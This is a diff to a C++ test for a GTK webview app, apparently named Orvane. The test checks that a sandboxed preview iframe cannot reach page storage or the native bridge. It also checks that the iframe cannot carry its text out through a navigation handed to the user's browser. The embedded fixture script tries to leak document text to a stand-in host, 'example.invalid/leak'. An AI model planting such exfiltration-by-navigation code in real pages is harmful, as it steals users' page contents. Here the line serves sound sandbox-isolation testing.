@@ -19,6 +19,8 @@
 #include <array>
 #include <cstdlib>
 #include <filesystem>
+#include <fstream>
+#include <iterator>
 #include <stdexcept>
 #include <thread>
 
@@ -344,7 +346,11 @@ const bridge = window.__ORVANE__;
 const call = (cmd, args) =>
   window.webkit.messageHandlers.orvane.postMessage(JSON.stringify({ id: cmd, cmd, args, key: bridge.key }));
 localStorage.setItem("page-secret", "s3cret");
-addEventListener("message", (event) => call("preview_said", event.data));
+addEventListener("message", (event) => {
+  call("preview_said", event.data);
+  // After the frame's own try: an address the page itself goes to is handed to the opener.
+  setTimeout(() => { location.href = "https://example.invalid/marker"; }, 300);
+});
 const previewed = `<!DOCTYPE html><body><script>
   const attempt = (work) => { try { work(); return "reached"; } catch { return "refused"; } };
   const said = {
@@ -353,7 +359,10 @@ const previewed = `<!DOCTYPE html><body><script>
     parent: attempt(() => parent.document.title),
     bridge: attempt(() => window.webkit.messageHandlers.orvane.postMessage("{}")),
   };
-  fetch("/index.html").then(() => "reached", () => "refused").then((page) => parent.postMessage({ ...said, page }, "*"));
+  fetch("/index.html").then(() => "reached", () => "refused").then((page) => {
+    parent.postMessage({ ...said, page }, "*");
+    location.href = "https://example.invalid/leak?" + encodeURIComponent(document.body.textContent);
+  });
 <\/script></body>`;
 const frame = document.createElement("iframe");
 frame.sandbox = "allow-scripts";
@@ -364,9 +373,21 @@ document.body.appendChild(frame);
 
 // The preview frame from the program's scheme, inside a page whose policy has script hashes (which
 // switch off inline scripts there): the previewed HTML's script runs, in an opaque origin that reaches
-// neither the page's storage, the bridge nor the program's documents.
+// neither the page's storage, the bridge nor the program's documents; nor can it carry what it shows
+// off in an address handed to the user's browser.
 TEST_F(GtkWindowTest, APreviewFrameRunsItsScriptsShutOffFromThePageAndTheBridge)
 {
+    const auto opened = home.root() / "opened.txt";
+    const auto opener = home.root() / "opener.sh";
+    {
+        std::ofstream script(opener);
+        script << "#!/bin/sh\necho \"$1\" >> '" << opened.string() << "'\n";
+    }
+    std::filesystem::permissions(opener, std::filesystem::perms::owner_all);
+    setenv("ORVANE_OPENER", opener.c_str(), 1);
+    struct UnsetOpener {
+        ~UnsetOpener() { unsetenv("ORVANE_OPENER"); }
+    } unset_opener;
     auto context = context::build_app_context();
     ASSERT_TRUE(context);
     std::string page = R"HTML(<!doctype html><html><head><meta charset="utf-8"><title>page</title></head>
@@ -388,6 +409,13 @@ TEST_F(GtkWindowTest, APreviewFrameRunsItsScriptsShutOffFromThePageAndTheBridge)
     EXPECT_EQ(json::parse(host.find_call("preview_said")->args_json),
               json::parse(R"({"origin":"null","storage":"refused","parent":"refused","bridge":"refused","page":"refused"})"));
     EXPECT_EQ(std::ranges::count(host.calls, std::string("preview_said"), &PageCall::cmd), 1);
+
+    const auto opened_text = [&] {
+        std::ifstream file(opened);
+        return std::string(std::istreambuf_iterator<char>(file), {});
+    };
+    ASSERT_TRUE(pump_until(10s, [&] { return opened_text().find("/marker") != std::string::npos; }));
+    EXPECT_EQ(opened_text().find("/leak"), std::string::npos) << opened_text();
 }
 
 }  // namespace
